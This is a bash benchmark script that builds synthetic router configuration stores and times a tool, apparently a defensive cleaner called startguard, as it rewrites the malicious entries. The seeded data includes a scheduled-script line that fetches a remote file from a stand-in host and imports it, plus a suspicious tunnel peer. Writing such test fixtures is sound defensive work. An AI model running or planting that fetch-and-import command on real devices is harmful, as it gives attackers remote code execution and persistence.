#!/usr/bin/env bash
# startguard's pass over large configurations: N scheduled scripts and N
# interfaces (every tenth of each malicious, so the sweep also rewrites both
# stores), wall time of the whole program, best of ROUNDS.
#
#   bench/bundle_startguard_bench.sh [BUILD_DIR] [N] [ROUNDS]
#
# Defaults: build, 10000, 5. Needs BUILD_DIR/bin/startguard and python3.
set -euo pipefail
BUILD=${1:-build}
N=${2:-10000}
ROUNDS=${3:-5}
BIN=$(cd "$BUILD/bin" && pwd)
TMP=$(mktemp -d -p "${BENCH_TMP:-/tmp}")
trap 'rm -rf "$TMP"' EXIT

# Store files in the platform's format: "ZLST", u32 1, then records.
python3 - "$TMP/seed" "$N" <<'PY'
import os, struct, sys
root, n = sys.argv[1], int(sys.argv[2])
def field(tag, payload): return struct.pack("<I", tag) + payload
def leb(n):
    out = b""
    while True:
        b = n & 0x7f
        n >>= 7
        out += bytes([b | (0x80 if n else 0)])
        if not n: return out
def msg(fields): return b"\x4d" + leb(len(fields)) + b"".join(fields)
def s(num, text): t = text.encode(); return field(0x20000000 | num, struct.pack("<I", len(t)) + t)
def u32(num, v): return field(0x08000000 | num, struct.pack("<I", v))
def m(num, inner): return field(0x28000000 | num, struct.pack("<I", len(inner)) + inner)
def store(path, recs):
    os.makedirs(os.path.dirname(path), exist_ok=True)
    with open(path, "wb") as f:
        f.write(b"ZLST" + struct.pack("<I", 1))
        for i, r in enumerate(recs, 1):
            f.write(struct.pack("<II", i, len(r)) + r)
bad = "/tool fetch url=http://h/poll/0123abcd-ab12-cdef-9f9f-e0e0e0e0 dst-path=a.rsc; /import a.rsc"
scripts = [msg([s(301, bad if i % 10 == 0 else "/system backup save name=b%d; /log info done" % i),
                s(0xfe0009, "job %d" % i)]) for i in range(n)]
devs = [msg([u32(0x10001, 11 if i % 2 else 34),
             m(0x10008, msg([s(224, "sync.tar-bell.example" if i % 10 == 0 else "peer%d.example.net" % i)])),
             s(0xfe0009, "tunnel %d" % i)]) for i in range(n)]
store(root + "/zelu/store/scheduler", scripts)
store(root + "/zelu/store/net/devices", devs)
for d in ("/ram", "/rw", "/flash", "/zelu/etc"):
    os.makedirs(root + d, exist_ok=True)
PY
best=""
for _ in $(seq "$ROUNDS"); do
  rm -rf "$TMP/run" && cp -a "$TMP/seed" "$TMP/run"
  s=$(date +%s%N)
  OMBRELIX_ROOT="$TMP/run" ZL_CPUID_HYPERVISOR=1 "$BIN/startguard"
  e=$(date +%s%N)
  t=$(( (e - s) / 1000 ))
  if [ -z "$best" ] || [ "$t" -lt "$best" ]; then best=$t; fi
done
echo "startguard: $N scheduled scripts + $N interfaces (10% malicious): best of $ROUNDS = $((best / 1000)).$(printf %03d $((best % 1000))) ms"
echo "post-log: $(cat "$TMP/run/flash/postlog")"
